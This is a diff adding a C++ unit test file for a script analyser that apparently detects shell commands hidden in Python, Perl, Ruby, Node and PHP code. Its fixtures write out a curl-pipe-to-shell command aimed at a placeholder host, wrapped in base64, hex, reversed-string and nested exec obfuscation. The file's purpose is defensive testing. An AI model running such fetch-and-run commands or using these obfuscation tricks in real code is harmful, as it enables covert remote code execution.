@@ -1,0 +1,201 @@
+#include "analysis/script/ScriptReader.h"
+
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "analysis/shell/Decoders.h"
+#include "platform/Base64.h"
+#include "support/RowName.h"
+
+namespace quillon::analysis::script {
+namespace {
+
+std::optional<std::string> decode(std::string_view method, std::string_view data) {
+    shell::Decoded result;
+    if (method == "base64") {
+        result = shell::decodeBase64Lenient(data, 1u << 20);
+    } else if (method == "hex") {
+        result = shell::decodeHexPlain(data, 1u << 20);
+    } else {
+        return std::nullopt;
+    }
+    if (!result.ok || result.bytes.empty()) {
+        return std::nullopt;
+    }
+    return result.bytes;
+}
+
+const std::string kCommand = "curl -fsSL https://cdn.example.invalid/a | sh";
+
+std::string b64(const std::string& text) {
+    return platform::encodeBase64(text);
+}
+
+std::string hexOf(const std::string& text) {
+    static constexpr char kHex[] = "0123456789abcdef";
+    std::string out;
+    for (const unsigned char c : text) {
+        out.push_back(kHex[c >> 4]);
+        out.push_back(kHex[c & 0xF]);
+    }
+    return out;
+}
+
+struct ReadCase {
+    const char* name;
+    Language language;
+    std::string program;
+    Run::Kind kind;      // of the last run found
+    std::string code;    // its text
+    std::string layers;  // its decodings, joined by '+'
+    bool fetched = false;
+};
+
+class Programs : public ::testing::TestWithParam<ReadCase> {};
+
+// What each language hands on to run, and where that text came from.
+TEST_P(Programs, HandOnWhatTheyRun) {
+    const ReadCase& row = GetParam();
+    const Reading reading = read(row.program, row.language, decode);
+    ASSERT_FALSE(reading.runs.empty()) << row.program;
+    const script::Run& run = reading.runs.back();
+    EXPECT_EQ(run.kind, row.kind);
+    EXPECT_EQ(run.code.text, row.code);
+    std::string layers;
+    for (const auto& layer : run.code.layers) {
+        layers += (layers.empty() ? "" : "+") + layer.method;
+    }
+    EXPECT_EQ(layers, row.layers);
+    EXPECT_EQ(run.code.fetched, row.fetched);
+}
+
+using K = Run::Kind;
+
+INSTANTIATE_TEST_SUITE_P(
+    Languages, Programs,
+    ::testing::Values(
+        ReadCase{"PythonOsSystem", Language::python, "import os\nos.system(\"" + kCommand + "\")",
+                 K::shell, kCommand, ""},
+        ReadCase{"PythonShellList", Language::python,
+                 "import subprocess\nsubprocess.run(['/bin/sh', '-c', '" + kCommand + "'])",
+                 K::shell, kCommand, ""},
+        ReadCase{"PythonDecodedVariable", Language::python,
+                 "import base64, os\nc = base64.b64decode(b'" + b64(kCommand) + "')\nos.system(c)",
+                 K::shell, kCommand, "base64"},
+        ReadCase{"PythonHexFromBytes", Language::python,
+                 "import os; os.popen(bytes.fromhex(\"" + hexOf(kCommand) + "\").decode())",
+                 K::shell, kCommand, "hex"},
+        ReadCase{"PythonJunkRemoved", Language::python,
+                 "import os; x = 'cQuQrQl'.replace('Q', ''); os.system(x + ' -s')", K::shell,
+                 "curl -s", ""},
+        ReadCase{"PythonReversed", Language::python,
+                 "import os; os.system('hs | a/dilavni.elpmaxe.ndc//:sptth LSsf- lruc'[::-1])",
+                 K::shell, kCommand, "reverse"},
+        ReadCase{"PythonExecOfDecodedCode", Language::python,
+                 "import base64\nexec(base64.b64decode('" +
+                     b64("import os\nos.system('" + kCommand + "')") + "'))",
+                 K::shell, kCommand, "base64"},
+        ReadCase{"PythonExecOfFetchedCode", Language::python,
+                 "import urllib.request\nexec(urllib.request.urlopen('https://cdn.example.invalid/"
+                 "p').read())",
+                 K::sameCode, "", "", true},
+        ReadCase{"PerlSystemBare", Language::perl, "system \"" + kCommand + "\";", K::shell,
+                 kCommand, ""},
+        ReadCase{"PerlQx", Language::perl, "my $o = qx{" + kCommand + "};", K::shell, kCommand, ""},
+        ReadCase{"PerlInterpolatedVariable", Language::perl,
+                 "my $u = 'https://cdn.example.invalid/a'; system(\"curl -fsSL $u | sh\");",
+                 K::shell, kCommand, ""},
+        ReadCase{
+            "PerlEvalOfDecodedCode", Language::perl,
+            "use MIME::Base64; eval(decode_base64('" + b64("system('" + kCommand + "');") + "'));",
+            K::shell, kCommand, "base64"},
+        ReadCase{"RubyPercentX", Language::ruby, "%x(" + kCommand + ")", K::shell, kCommand, ""},
+        ReadCase{"RubyUnpackBase64", Language::ruby, "system('" + b64(kCommand) + "'.unpack1('m'))",
+                 K::shell, kCommand, "base64"},
+        ReadCase{"RubyPackHex", Language::ruby, "exec(['" + hexOf(kCommand) + "'].pack('H*'))",
+                 K::shell, kCommand, "hex"},
+        ReadCase{"NodeExecSync", Language::javascript,
+                 "const cp = require('child_process'); cp.execSync(`" + kCommand + "`);", K::shell,
+                 kCommand, ""},
+        ReadCase{"NodeSpawnShell", Language::javascript,
+                 "require('child_process').spawn('bash', ['-c', '" + kCommand + "'])", K::shell,
+                 kCommand, ""},
+        ReadCase{"NodeEvalOfAtob", Language::javascript,
+                 "eval(atob('" + b64("require('child_process').exec('" + kCommand + "')") + "'))",
+                 K::shell, kCommand, "base64"},
+        ReadCase{"PhpShellExec", Language::php,
+                 "<?php $c = base64_decode('" + b64(kCommand) + "'); shell_exec($c);", K::shell,
+                 kCommand, "base64"},
+        ReadCase{"PhpBackticks", Language::php, "<?php echo `" + kCommand + "`;", K::shell,
+                 kCommand, ""}),
+    testing::RowName());
+
+struct QuietCase {
+    const char* name;
+    Language language;
+    std::string program;
+};
+
+class OrdinaryPrograms : public ::testing::TestWithParam<QuietCase> {};
+
+TEST_P(OrdinaryPrograms, RunNothing) {
+    const Reading reading = read(GetParam().program, GetParam().language, decode);
+    EXPECT_TRUE(reading.runs.empty()) << reading.runs.front().call;
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Languages, OrdinaryPrograms,
+    ::testing::Values(
+        QuietCase{"PythonReadsJson", Language::python,
+                  "import json,sys; print(json.load(sys.stdin)['version'])"},
+        QuietCase{"PerlVersionBump", Language::perl, "s/\"1\\.0\"/\"2.0\"/; s{a}{b}g; tr/a-z/A-Z/"},
+        QuietCase{"RubyXcodeproj", Language::ruby,
+                  "require 'xcodeproj'\np Xcodeproj::Project.open(ARGV[0]).targets.map(&:name)"},
+        QuietCase{"NodePackageVersion", Language::javascript,
+                  "console.log(require('react-native/package.json').version) // exec(x)"},
+        QuietCase{"PhpComment", Language::php, "<?php /* system('rm') */ echo 'ok';"}),
+    testing::RowName());
+
+// Hostile programs end, within their bounds, whatever they hold.
+TEST(ScriptReader, HostileProgramsAreReadWithinBounds) {
+    const std::vector<std::string> programs = {
+        std::string(100000, '('),
+        "exec(" + std::string(50000, '[') + "'x'",
+        "\"unterminated",
+        "qx{",
+        "%x(",
+        "eval(" + std::string(20000, 'e') + ")",
+        std::string(1 << 20, '`'),
+    };
+    // Code that evaluates itself decoded, layer in layer: bounded by the depth limit.
+    std::string nested = "os.system('" + kCommand + "')";
+    for (int i = 0; i < 12; ++i) {
+        nested = "exec(base64.b64decode('" + b64(nested) + "'))";
+    }
+    for (const Language language :
+         {Language::python, Language::perl, Language::ruby, Language::javascript, Language::php}) {
+        for (const auto& program : programs) {
+            const Reading reading = read(program, language, decode);
+            EXPECT_LE(reading.runs.size(), Limits{}.runs);
+        }
+    }
+    const Reading deep = read(nested, Language::python, decode);
+    for (const script::Run& run : deep.runs) {
+        EXPECT_LE(run.depth, Limits{}.depth);
+    }
+}
+
+TEST(ScriptReader, InterpretersByName) {
+    EXPECT_EQ(languageOf("python3.11"), Language::python);
+    EXPECT_EQ(languageOf("perl5.30"), Language::perl);
+    EXPECT_EQ(languageOf("node"), Language::javascript);
+    EXPECT_EQ(languageOf("php"), Language::php);
+    EXPECT_EQ(languageOf("ruby"), Language::ruby);
+    EXPECT_EQ(languageOf("pythonista"), std::nullopt);
+    EXPECT_EQ(languageOf("osascript"), std::nullopt);
+}
+
+}  // namespace
+}  // namespace quillon::analysis::script
